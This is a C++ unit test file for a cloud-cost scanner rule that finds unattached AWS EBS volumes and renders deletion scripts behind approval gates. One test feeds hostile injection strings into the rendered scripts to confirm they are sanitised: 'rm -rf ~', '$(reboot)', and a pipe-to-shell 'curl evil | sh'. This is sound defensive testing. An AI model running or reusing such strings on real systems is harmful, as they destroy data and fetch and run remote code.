// AWS-EBS-001 as loaded from its plug-in, scanning the fake AWS estate of
// fixtures/estate.json at a fixed scan time.
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest-spi.h>
#include <gtest/gtest.h>

#include "corvane/base/errors.h"
#include "corvane/base/log.h"
#include "corvane/core/skipped_resources.h"
#include "corvane/pricing/cost_estimator.h"
#include "corvane/providers/aws/permissions.h"
#include "corvane/rules/rule_helpers.h"
#include "corvane/rules/testing/rule_harness.h"

namespace corvane::rules::testing {
namespace {

// Loads AWS-EBS-001 from its plug-in file and runs it against FakeAccount estates: either the
// shared fixture or small estates built inline. Every scan uses a fixed scan time, so ages,
// confidence and waste figures repeat exactly. Each test loads a fresh rule and mostly a fresh
// account, whose call log, parameter log and read-only check the assertions inspect. The scan
// tests check findings, exact evidence text, log lines and call order. The remediation tests
// compare rendered artifacts with exact text and with hostile ids, and the last tests cover blast
// radius, the permission guard and multi-page snapshot probes.
const TimePoint kScanTime = parse_iso("2026-01-15T00:00:00+00:00");

// Each call loads a separate instance, so no state carries over between cases.
std::unique_ptr<BaseRule> rule() { return load_rule(CORVANE_PLUGIN_FILE, "AWS-EBS-001"); }

Json fixture_estate() { return read_json_file(std::string(CORVANE_FIXTURE_DIR) + "/estate.json"); }

// A nullopt discount leaves every adjusted figure absent; 0.25 turns a 10.0 monthly price into
// 7.5.
std::shared_ptr<pricing::CostEstimator> estimator(std::optional<double> discount) {
  return std::make_shared<pricing::CostEstimator>(std::make_shared<pricing::PricingClient>(nullptr, true),
                                                  discount);
}

TEST(StrayVolume, DeclaresItsMetadataCallsAndPermissions) {
  const auto r = rule();
  EXPECT_EQ(r->rule_id(), "AWS-EBS-001");
  EXPECT_EQ(r->resource_type(), "ec2:volume");
  EXPECT_EQ(r->category(), Category::ORPHANED);
  EXPECT_EQ(r->cloud(), Cloud::AWS);
  // The rule runs per region; scan takes a region argument.
  EXPECT_FALSE(r->is_global());
  EXPECT_EQ(r->required_permissions(),
            (std::vector<std::string>{"ec2:DescribeVolumes", "ec2:DescribeSnapshots", "ec2:DescribeTags"}));
  EXPECT_EQ(r->api_calls(),
            (std::vector<ApiCallDescriptor>{
                {"sts", "get_caller_identity", "fixed", 1, ""},
                {"ec2", "describe_volumes", "fixed", 1, "Paginated; filtered to available volumes"},
                {"ec2", "describe_snapshots", "per_resource", 1,
                 "1 call per available volume to check for backing snapshots (blast radius)"}}));
  // The loaded plug-in is the only ORPHANED rule in the registry.
  EXPECT_EQ(registry().get_by_category(Category::ORPHANED).size(), 1u);
}

// The whole estate: two pages of available volumes, two of them exempt or
// parked, one with snapshots, one whose exemption expired, one whose
// snapshot query is refused.
TEST(StrayVolume, ScanReportsUnskippedAvailableVolumesWithEvidenceAndPrices) {
  FakeAccount aws(fixture_estate());
  TagExemptions exemptions;
  const auto cost = estimator(0.25);
  // The account_id option only shows up in the warning text; findings take the id from STS.
  ScanOptions options{.exemption_checker = &exemptions,
                      .cost_estimator = cost.get(),
                      .scan_time = kScanTime,
                      .account_id = "999999999999"};
  log::Capture capture;
  const auto findings = rule()->scan(*aws.session(), "us-east-1", "acme", options);

  // Five volumes are available; two are dropped as exempt and parked.
  ASSERT_EQ(findings.size(), 3u);
  struct Expected {
    const char* volume_id;
    Confidence confidence;
    BlastRadiusLevel blast_radius;
    OwnershipSignal ownership;
    double monthly;
    double adjusted;
    double cumulative;
  };
  // vol-...001 is 45 days old (HIGH) and has snapshots (MEDIUM). vol-...004 is 10 days old (score
  // about 0.71, MEDIUM) with no snapshots (LOW) and size 0, so it prices at 0.0. vol-...005 is 0.1
  // days old (LOW) and its probe is refused (MEDIUM).
  const Expected expected[] = {
      {"vol-0aaa000000000001", Confidence::HIGH, BlastRadiusLevel::MEDIUM, OwnershipSignal::OWNED, 10.0, 7.5,
       14.78},
      {"vol-0aaa000000000004", Confidence::MEDIUM, BlastRadiusLevel::LOW, OwnershipSignal::UNOWNED, 0.0, 0.0,
       0.0},
      {"vol-0aaa000000000005", Confidence::LOW, BlastRadiusLevel::MEDIUM, OwnershipSignal::OWNED, 1.6, 1.2,
       0.0},
  };
  for (std::size_t i = 0; i < findings.size(); ++i) {
    const Finding& f = findings[i];
    SCOPED_TRACE(expected[i].volume_id);
    EXPECT_EQ(f.resource_id, expected[i].volume_id);
    EXPECT_EQ(f.confidence, expected[i].confidence);
    EXPECT_EQ(f.blast_radius, expected[i].blast_radius);
    EXPECT_EQ(f.ownership_signal, expected[i].ownership);
    EXPECT_EQ(f.estimated_monthly_waste_usd, expected[i].monthly);
    EXPECT_EQ(f.adjusted_monthly_waste_usd, expected[i].adjusted);
    EXPECT_EQ(f.cumulative_waste_usd, expected[i].cumulative);
    EXPECT_EQ(f.tenant_id, "acme");
    EXPECT_EQ(f.account_id, kAccount);  // from STS, not from the option
    EXPECT_EQ(f.region, "us-east-1");
    EXPECT_EQ(f.resource_type, "ec2:volume");
    EXPECT_EQ(f.rule_id, "AWS-EBS-001");
    EXPECT_EQ(f.category, Category::ORPHANED);
    EXPECT_EQ(f.scanned_at, "2026-01-15T00:00:00+00:00");
    // The rule never sets pricing_basis, so this checks the value a Finding gets by default.
    EXPECT_EQ(f.pricing_basis, "on-demand");
    // scan never attaches remediation; that comes only from generate_remediation.
    EXPECT_FALSE(f.remediation.has_value());
  }

  // An exact text comparison: key order, the 45.0 from rounding and the reason string must all
  // match.
  EXPECT_EQ(
      findings[0].evidence.dump(),
      R"({"volume_type":"gp2","size_gb":100,"status":"available","create_time":"2025-12-01T00:00:00+00:00",)"
      R"("days_unattached":45.0,"lookback_days":14,)"
      R"("blast_radius_reason":"Has dependent snapshots that may be affected by deletion",)"
      R"("cost_estimate_quality":"approximate"})");
  EXPECT_EQ(findings[0].tags.dump(), R"({"Name":"old-data","Owner":"platform"})");
  // The exemption on vol-...004 had lapsed by the scan time, so the volume is reported and
  // exempt_expired is added last.
  EXPECT_EQ(
      findings[1].evidence.dump(),
      R"({"volume_type":"io1","size_gb":0,"status":"available","create_time":"2026-01-05T00:00:00+00:00",)"
      R"("days_unattached":10.0,"lookback_days":14,)"
      R"("blast_radius_reason":"No downstream dependencies detected",)"
      R"("cost_estimate_quality":"approximate","exempt_expired":true})");
  // A refused snapshot query is no proof of independence.
  EXPECT_EQ(findings[2].evidence["blast_radius_reason"],
            "Snapshot check failed; dependent snapshots could not be ruled out");
  // Two hours or so of age, rounded to one decimal.
  EXPECT_EQ(findings[2].evidence["days_unattached"], 0.1);
  // The warning names the options' account id, while the finding carries the STS account.
  EXPECT_TRUE(
      capture.contains(spdlog::level::warn,
                       "AWS-EBS-001: DescribeSnapshots failed (UnauthorizedOperation) for "
                       "vol-0aaa000000000005 in us-east-1; reported without it (account 999999999999)"));
  // Skipped volumes leave only debug lines, with no finding and no snapshot probe.
  EXPECT_TRUE(capture.contains(spdlog::level::debug, "Skipping exempt volume vol-0aaa000000000002"));
  EXPECT_TRUE(capture.contains(spdlog::level::debug, "Skipping parked volume vol-0aaa000000000003"));

  // One STS call, three pages, one snapshot query per reported volume and
  // none for the skipped ones; nothing but reads.
  EXPECT_EQ(aws.calls(), (std::vector<std::string>{"sts.get_caller_identity", "ec2.describe_volumes",
                                                   "ec2.describe_snapshots", "ec2.describe_volumes",
                                                   "ec2.describe_snapshots", "ec2.describe_volumes",
                                                   "ec2.describe_snapshots"}));
  // Confirms that scanning issued no write calls.
  EXPECT_TRUE(aws.only_reads());
  // The second probe belongs to vol-...004; it filters on the volume id and limits owners to
  // "self".
  EXPECT_EQ(aws.params_of("describe_snapshots")[1].dump(),
            R"({"Filters":[{"Name":"volume-id","Values":["vol-0aaa000000000004"]}],"OwnerIds":["self"]})");
}

TEST(StrayVolume, WasteFiguresAreAbsentWithoutEstimatorOrPrice) {
  FakeAccount aws(fixture_estate());
  // No discount, so adjusted figures are absent even when a price exists.
  const auto cost = estimator(std::nullopt);
  struct Case {
    const char* region;
    const CostEstimatorInterface* estimator;
    std::optional<double> monthly, cumulative;
  };
  // With no estimator nothing is priced. In af-south-1 there is no price, so cumulative is absent
  // too. The last case prices 10.0 with its 14.78 cumulative figure.
  const Case cases[] = {
      {"us-east-1", nullptr, std::nullopt, std::nullopt},
      {"af-south-1", cost.get(), std::nullopt, std::nullopt},  // the snapshot prices nothing there
      {"us-east-1", cost.get(), 10.0, 14.78},                  // no discount factor
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.region);
    const auto findings = rule()->scan(*aws.session(), c.region, "default",
                                       {.cost_estimator = c.estimator, .scan_time = kScanTime});
    ASSERT_FALSE(findings.empty());
    EXPECT_EQ(findings[0].estimated_monthly_waste_usd, c.monthly);
    EXPECT_EQ(findings[0].cumulative_waste_usd, c.cumulative);
    // Absent in all three cases: no estimator, no price, or no discount.
    EXPECT_EQ(findings[0].adjusted_monthly_waste_usd, std::nullopt);
    // The quality marker is written even when no figure is.
    EXPECT_EQ(findings[0].evidence["cost_estimate_quality"], "approximate");
  }
  // Without a checker nothing is skipped: all five volumes are reported.
  EXPECT_EQ(rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime}).size(), 5u);
}

TEST(StrayVolume, ConfidenceFollowsAgeWithTheExactBoundaries) {
  // A single 1 GiB volume created at the start time, so the scan time alone sets its age.
  FakeAccount aws(estate_of(parse_json(R"({"us-east-1": {"ec2": {"describe_volumes": [
      {"reply": {"Volumes": [{"VolumeId": "vol-1", "CreateTime": "2026-01-01T00:00:00Z", "Size": 1}]}}]}}})")));
  const TimePoint start = parse_iso("2026-01-01T00:00:00Z");
  using std::chrono::hours;
  using std::chrono::microseconds;
  struct Case {
    const char* label;
    TimePoint scan_time;
    Confidence expected;
    const char* days_unattached;
  };
  // Two hours is 0.083 days, which rounds to 0.1. 967,680,000,000 µs is exactly 11.2 days, a score
  // of 0.8, which stays MEDIUM. One more microsecond is HIGH yet still prints 11.2. Creation an
  // hour after the scan gives an age of -0.04, LOW and "-0.0".
  const Case cases[] = {
      {"2 hours", start + hours(2), Confidence::LOW, "0.1"},
      {"7 days", start + hours(24 * 7), Confidence::MEDIUM, "7.0"},
      {"11.2 days", start + microseconds(967'680'000'000), Confidence::MEDIUM, "11.2"},
      {"11.2 days and 1 us", start + microseconds(967'680'000'001), Confidence::HIGH, "11.2"},
      {"20 days", start + hours(24 * 20), Confidence::HIGH, "20.0"},
      {"created after the scan", start - hours(1), Confidence::LOW, "-0.0"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    const auto findings = rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = c.scan_time});
    ASSERT_EQ(findings.size(), 1u);
    EXPECT_EQ(findings[0].confidence, c.expected);
    // Compares JSON text, so 7 days must print as "7.0", not "7".
    EXPECT_EQ(findings[0].evidence["days_unattached"].dump(), c.days_unattached);
  }
}

// A failed listing or caller-identity read leaves nothing to judge: the run fails.
TEST(StrayVolume, FailedReadsEndTheScan) {
  struct Case {
    const char* regions;
    const char* error;  // part of the error's text
  };
  // A throttled volume listing, then a denied caller-identity call; neither is caught per volume.
  const Case cases[] = {
      {R"({"us-east-1": {"ec2": {"describe_volumes": [
          {"error": {"status": 503, "code": "RequestLimitExceeded", "message": "slow down"}}]}}})",
       "RequestLimitExceeded"},
      {R"({"us-east-1": {"sts": {"get_caller_identity": [
          {"error": {"status": 403, "code": "AccessDenied", "message": "no"}}]}}})",
       "AccessDenied"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.error);
    FakeAccount aws(estate_of(parse_json(c.regions)));
    try {
      rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime});
      // Reached only if scan returned normally.
      ADD_FAILURE() << "the scan returned";
    } catch (const std::exception& e) {
      // The error text must name the AWS error code.
      EXPECT_NE(std::string(e.what()).find(c.error), std::string::npos) << e.what();
    }
  }
}

// One malformed volume record is skipped and named (by id, or by position
// when even the id is missing) with the field or value at fault; the rest of
// the region is still judged.
TEST(StrayVolume, MalformedVolumesAreSkippedAndNamed) {
  struct Case {
    const char* volume;
    const char* label;
    const char* reason;
  };
  // Malformed records: no CreateTime; no VolumeId, labelled "#2" because it sits second; a tag
  // with no Value; and two sizes out of range.
  const Case cases[] = {
      {R"({"VolumeId": "vol-1", "Size": 8})", "vol-1", "missing field 'CreateTime'"},
      {R"({"CreateTime": "2026-01-01T00:00:00Z", "Size": 8})", "#2", "missing field 'VolumeId'"},
      {R"({"VolumeId": "vol-1", "CreateTime": "2026-01-01T00:00:00Z", "Tags": [{"Key": "Owner"}]})", "vol-1",
       "missing field 'Value'"},
      {R"({"VolumeId": "vol-1", "CreateTime": "2026-01-01T00:00:00Z", "Size": -8})", "vol-1",
       "Size -8 is not a size AWS returns"},
      {R"({"VolumeId": "vol-1", "CreateTime": "2026-01-01T00:00:00Z", "Size": 70000})", "vol-1",
       "Size 70000 is not a size AWS returns"},
  };
  const Json good = {{"VolumeId", "vol-good"}, {"CreateTime", "2026-01-01T00:00:00Z"}, {"Size", 8}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.reason);
    // The malformed volume is second of three, so the position counts.
    Json regions = Json::object();
    regions["us-east-1"] = Json{
        {"ec2",
         {{"describe_volumes",
           Json::array({Json{{"reply", {{"Volumes", Json::array({good, parse_json(c.volume), good})}}}}})},
          {"describe_snapshots", Json::array({Json{{"reply", {{"Snapshots", Json::array()}}}}})}}}};
    FakeAccount aws(estate_of(regions));
    SkippedResources skipped;
    log::Capture capture;
    const auto findings =
        rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime, .skipped = &skipped});
    // Both copies of the good record are still judged around the bad one.
    ASSERT_EQ(findings.size(), 2u);
    for (const auto& finding : findings) {
      EXPECT_EQ(finding.resource_id, "vol-good");
      EXPECT_EQ(finding.evidence["size_gb"], 8);
    }
    // The malformed record is listed once, under its label and reason.
    ASSERT_EQ(skipped.items().size(), 1u);
    EXPECT_EQ(skipped.items()[0].resource_id, c.label);
    EXPECT_EQ(skipped.items()[0].reason, c.reason);
    // The warning joins rule id, label, region and reason in this fixed form.
    EXPECT_TRUE(capture.contains(
        spdlog::level::warn, std::string("AWS-EBS-001: skipped ") + c.label + " in us-east-1: " + c.reason));
  }
}

// ---- remediation ----------------------------------------------------------

Finding volume_finding(const std::string& volume_id, std::optional<double> waste,
                       const std::string& finding_id = "4b2d9c1e-0f6a-4e1b-9a57-2c3d4e5f6a7b") {
  // Fills only what generate_remediation reads; finding_id defaults to a fixed id so the rendered
  // text can be compared exactly.
  return Finding({.tenant_id = "default",
                  .cloud = Cloud::AWS,
                  .account_id = kAccount,
                  .region = "us-east-1",
                  .resource_id = volume_id,
                  .resource_type = "ec2:volume",
                  .rule_id = "AWS-EBS-001",
                  .category = Category::ORPHANED,
                  .confidence = Confidence::HIGH,
                  .blast_radius = BlastRadiusLevel::LOW,
                  .estimated_monthly_waste_usd = waste,
                  .finding_id = finding_id});
}

TEST(StrayVolume, RemediationTextsAreExact) {
  // A 12.5 waste figure appears as "$12.5" in the headers below.
  const Remediation r = rule()->generate_remediation(volume_finding("vol-0abc123", 12.5));
  EXPECT_EQ(*r.cli_script, R"txt(#!/bin/bash
# Corvane Remediation — AWS-EBS-001
# Finding: 4b2d9c1e-0f6a-4e1b-9a57-2c3d4e5f6a7b
# Resource: vol-0abc123
# Est. Monthly Waste: $12.5
# Confidence: HIGH
# Blast Radius: LOW
#
# PRECONDITIONS:
#   1. Volume is still in 'available' state
#   2. Volume is not the source of active snapshots in use
#
set -euo pipefail

VOLUME_ID="vol-0abc123"
REGION="us-east-1"

# Precondition: verify volume still exists and is available
STATUS=$(aws ec2 describe-volumes --volume-ids="$VOLUME_ID" --region="$REGION" --query 'Volumes[0].State' --output text 2>/dev/null)
if [ "$STATUS" != "available" ]; then
  echo "Volume $VOLUME_ID is not in available state (current: $STATUS). Aborting."
  exit 1
fi

# Approval gate
echo "About to DELETE volume $VOLUME_ID in $REGION"
read -p "Type YES to confirm: " CONFIRM
if [ "$CONFIRM" != "YES" ]; then
  echo "Aborted."
  exit 0
fi

aws ec2 delete-volume --volume-id="$VOLUME_ID" --region="$REGION"
echo "Deleted volume $VOLUME_ID at $(date -u +%Y-%m-%dT%H:%M:%SZ)"
)txt");
  EXPECT_EQ(*r.terraform, R"txt(# Corvane Remediation — AWS-EBS-001
# Finding: 4b2d9c1e-0f6a-4e1b-9a57-2c3d4e5f6a7b
# Resource: vol-0abc123
# Est. Monthly Waste: $12.5
# Confidence: HIGH
# Blast Radius: LOW

removed {
  from = aws_ebs_volume.orphaned_vol_0abc123

  lifecycle {
    destroy = true
  }
}
)txt");
  EXPECT_EQ(*r.openops, R"txt(# Corvane Remediation — AWS-EBS-001
name: "remediate-vol-0abc123"
trigger: manual
steps:
  - notify:
      channel: slack
      message: |
        Orphaned EBS volume vol-0abc123 in us-east-1
        Monthly waste: $12.5
        Confidence: HIGH
  - approve:
      timeout: 48h
      approvers: [resource-owner]
  - execute:
      action: "aws ec2 delete-volume --volume-id=\"vol-0abc123\" --region=\"us-east-1\""
  - log:
      outcome: completed
)txt");
  // bash_syntax_status returns 0 when bash can parse the rendered script.
  EXPECT_EQ(bash_syntax_status(*r.cli_script), 0);
  EXPECT_FALSE(r.safe_to_automate);
  EXPECT_TRUE(r.requires_approval);
  EXPECT_EQ(r.preconditions,
            (std::vector<std::string>{"Volume is in 'available' state",
                                      "Volume is not the source of active snapshots in use"}));
  EXPECT_EQ(r.estimated_effort_minutes, 10);
  EXPECT_EQ(r.rollback_steps,
            (std::vector<std::string>{"Restore volume from snapshot if one exists",
                                      "Recreate volume with same configuration (type, size, AZ)"}));
  EXPECT_TRUE(r.reversible);
  EXPECT_EQ(r.risk_summary, "Permanent data loss if volume contains unsnapshotted data");
  // Banners come only from stamping.
  EXPECT_EQ(r.cli_script->find("PROPOSED REMEDIATION"), std::string::npos);
}

TEST(StrayVolume, WasteTextIsShortestNumberOrNotAvailable) {
  struct Case {
    std::optional<double> waste;
    const char* text;
  };
  // Numbers print in their shortest form (40.0 keeps its ".0", 5e-05 stays exponent form); zero
  // prints N/A like a missing value.
  const Case cases[] = {
      {12.5, "12.5"}, {40.0, "40.0"}, {5e-05, "5e-05"}, {0.0, "N/A"}, {std::nullopt, "N/A"}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    const Remediation r = rule()->generate_remediation(volume_finding("vol-1", c.waste));
    // The same waste text must appear in both the bash header and the OpenOps message.
    EXPECT_NE(r.cli_script->find(std::string("# Est. Monthly Waste: $") + c.text + "\n"), std::string::npos);
    EXPECT_NE(r.openops->find(std::string("        Monthly waste: $") + c.text + "\n"), std::string::npos);
  }
}

// Outside text can neither start a line, end a quote, expand nor pass an option.
TEST(StrayVolume, HostileIdsCannotAddCommandsOrOptions) {
  // The volume id holds a leading dash, a newline, ;, $(), backticks and quotes; the finding id
  // holds a newline, a pipe and #.
  const Remediation r = rule()->generate_remediation(
      volume_finding("-vol-1 --force\nrm -rf ~; $(reboot) `id` \"x\" 'y'", 1.0, "id\ncurl evil | sh #"));
  const auto lines = lines_of(*r.cli_script);
  // Still 34 lines, the same count as a clean script, because stripping the newlines keeps
  // injected text from starting a line.
  ASSERT_EQ(lines.size(), 34u);
  // Newline, pipe and # are removed while spaces stay.
  EXPECT_EQ(lines[2], "# Finding: idcurl evil  sh ");
  // ~ ; $ ( ) backticks and both quote kinds are removed; the leading dash stays.
  EXPECT_EQ(lines[3], "# Resource: -vol-1 --forcerm -rf  reboot id x y");
  // The dash-led value sits inside double quotes, and the delete command only uses it as
  // --volume-id="$VOLUME_ID".
  EXPECT_EQ(lines[14], R"(VOLUME_ID="-vol-1 --forcerm -rf  reboot id x y")");
  EXPECT_EQ(lines[32], R"(aws ec2 delete-volume --volume-id="$VOLUME_ID" --region="$REGION")");
  EXPECT_EQ(bash_syntax_status(*r.cli_script), 0);
  // Each non-alphanumeric character of the cleaned id becomes "_", including each space and dash.
  EXPECT_EQ(lines_of(*r.terraform)[8],
            "  from = aws_ebs_volume.orphaned__vol_1___forcerm__rf__reboot_id_x_y");
  // Inner quotes are backslash-escaped for the YAML string, and the id stays glued to
  // --volume-id=.
  EXPECT_EQ(
      lines_of(*r.openops)[14],
      R"(      action: "aws ec2 delete-volume --volume-id=\"-vol-1 --forcerm -rf  reboot id x y\" --region=\"us-east-1\"")");
}

TEST(StrayVolume, BlastRadiusReadsOwnedSnapshotsOfTheVolume) {
  FakeAccount aws(fixture_estate());
  const auto r = rule();
  struct Case {
    Json volume;
    BlastRadiusLevel expected;
  };
  // Snapshots found, none found, a refused query, and an empty record. The empty record probes
  // with an empty id and, finding nothing, reads as LOW.
  const Case cases[] = {
      {{{"VolumeId", "vol-0aaa000000000001"}}, BlastRadiusLevel::MEDIUM},
      {{{"VolumeId", "vol-0aaa000000000004"}}, BlastRadiusLevel::LOW},
      {{{"VolumeId", "vol-0aaa000000000005"}}, BlastRadiusLevel::MEDIUM},  // query refused
      {Json::object(), BlastRadiusLevel::LOW},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.volume.dump());
    EXPECT_EQ(r->assess_blast_radius(*aws.session(), c.volume, "us-east-1"), c.expected);
  }
  // The empty record's probe really was sent, with an empty volume id.
  EXPECT_EQ(aws.params_of("describe_snapshots").back()["Filters"][0]["Values"][0], "");
  // A record that is not an object throws TypeError before any call is made.
  EXPECT_THROW(r->assess_blast_radius(*aws.session(), Json::array(), "us-east-1"), TypeError);
}

// The harness fails a test whose requests need an action outside the loaded
// rule's permission entry: the policy `corvane iam-policy` writes from the
// entries would have them refused.
TEST(StrayVolume, HarnessFailsARequestOutsideThePermissionEntry) {
  // Loads the plug-in first, so the harness has a loaded rule whose permission entry it checks.
  rule();
  // ListBuckets needs s3:ListAllMyBuckets, which this rule's entry lacks, so the harness raises a
  // non-fatal failure naming it.
  EXPECT_NONFATAL_FAILURE(
      {
        FakeAccount aws(estate_of(Json::object()));
        aws::sdk::ClientOptions options;
        options.region_name = "us-east-1";
        aws.session()->client("s3", options)->call("list_buckets");
      },
      "which needs s3:ListAllMyBuckets");
}

// The snapshot probe reads every page: AWS may split a filtered answer, its
// first page even empty. A snapshot only the second page names counts, and a
// second page that fails leaves the level a snapshot would give.
TEST(StrayVolume, TheSnapshotProbeReadsEveryPage) {
  auto for_volume = [](const char* volume_id) {
    return Json{{"Filters", single_filter("volume-id", volume_id)}};
  };
  // Matches vol-2's request for its second page only, so vol-2's first page succeeds and its
  // second is refused.
  Json refused = {{"error", {{"status", 503}, {"code", "Unavailable"}, {"message", "no"}}}};
  refused["match"] = for_volume("vol-2");
  refused["match"]["NextToken"] = "fakeaws-page-1";
  // The first page is empty and only the second names a snapshot, so stopping after one page would
  // read as no snapshots.
  const Json two_pages = {{{"Snapshots", Json::array()}},
                          {{"Snapshots", Json::array({{{"SnapshotId", "snap-1"}}})}}};
  Json ec2 = Json::object();
  // vol-3's listing hands back the token it was sent: a loop, never an answer.
  Json looping = {{"reply", {{"Snapshots", Json::array()}, {"NextToken", "again"}}}};
  looping["match"] = for_volume("vol-3");
  // The refused entry comes before vol-2's own pages, so it is the one used for the second-page
  // request.
  ec2["describe_snapshots"] =
      Json::array({Json{{"match", for_volume("vol-1")}, {"pages", two_pages}}, refused,
                   Json{{"match", for_volume("vol-2")}, {"pages", two_pages}}, looping});
  Json volumes = Json::array();
  for (const char* volume_id : {"vol-1", "vol-2", "vol-3"})
    volumes.push_back(
        {{"VolumeId", volume_id}, {"State", "available"}, {"CreateTime", "2025-12-01T00:00:00Z"}});
  ec2["describe_volumes"] = Json::array({Json{{"reply", {{"Volumes", volumes}}}}});
  Json regions = Json::object();
  regions["us-east-1"] = Json{{"ec2", ec2}};
  FakeAccount aws(estate_of(regions));
  SkippedResources skipped;
  const auto findings =
      rule()->scan(*aws.session(), "us-east-1", "default", {.scan_time = kScanTime, .skipped = &skipped});
  // All three volumes are reported despite two failed probes.
  ASSERT_EQ(findings.size(), 3u);
  EXPECT_EQ(findings[0].blast_radius, BlastRadiusLevel::MEDIUM);
  EXPECT_EQ(findings[0].evidence["blast_radius_reason"],
            "Has dependent snapshots that may be affected by deletion");
  EXPECT_EQ(findings[1].blast_radius, BlastRadiusLevel::MEDIUM);
  EXPECT_EQ(findings[1].evidence["blast_radius_reason"],
            "Snapshot check failed; dependent snapshots could not be ruled out");
  EXPECT_EQ(findings[2].blast_radius, BlastRadiusLevel::MEDIUM);
  EXPECT_EQ(findings[2].evidence["blast_radius_reason"],
            "Snapshot check failed; dependent snapshots could not be ruled out");
  // Both failed probes are recorded for the run, their findings kept.
  EXPECT_TRUE(skipped.items().empty());
  EXPECT_EQ(skipped.summary(),
            "2 reported resource(s) with a failed read: DescribeSnapshots failed (Unavailable) (vol-2); "
            "DescribeSnapshots failed (PaginationError) (vol-3)");
  const auto reads = aws.params_of("describe_snapshots");
  // Two reads per volume: vol-1's two pages, vol-2's first page and its refused second, then
  // vol-3's first read and the repeat that ends it.
  ASSERT_EQ(reads.size(), 6u);
  // vol-1's second read carries the token, and every read keeps the owner filter.
  EXPECT_EQ(reads[1]["NextToken"], "fakeaws-page-1");
  EXPECT_EQ(reads[1]["OwnerIds"], Json::array({"self"}));
  // vol-2's refused read asked for the second page.
  EXPECT_EQ(reads[3]["NextToken"], "fakeaws-page-1");
}

}  // namespace
}  // namespace corvane::rules::testing
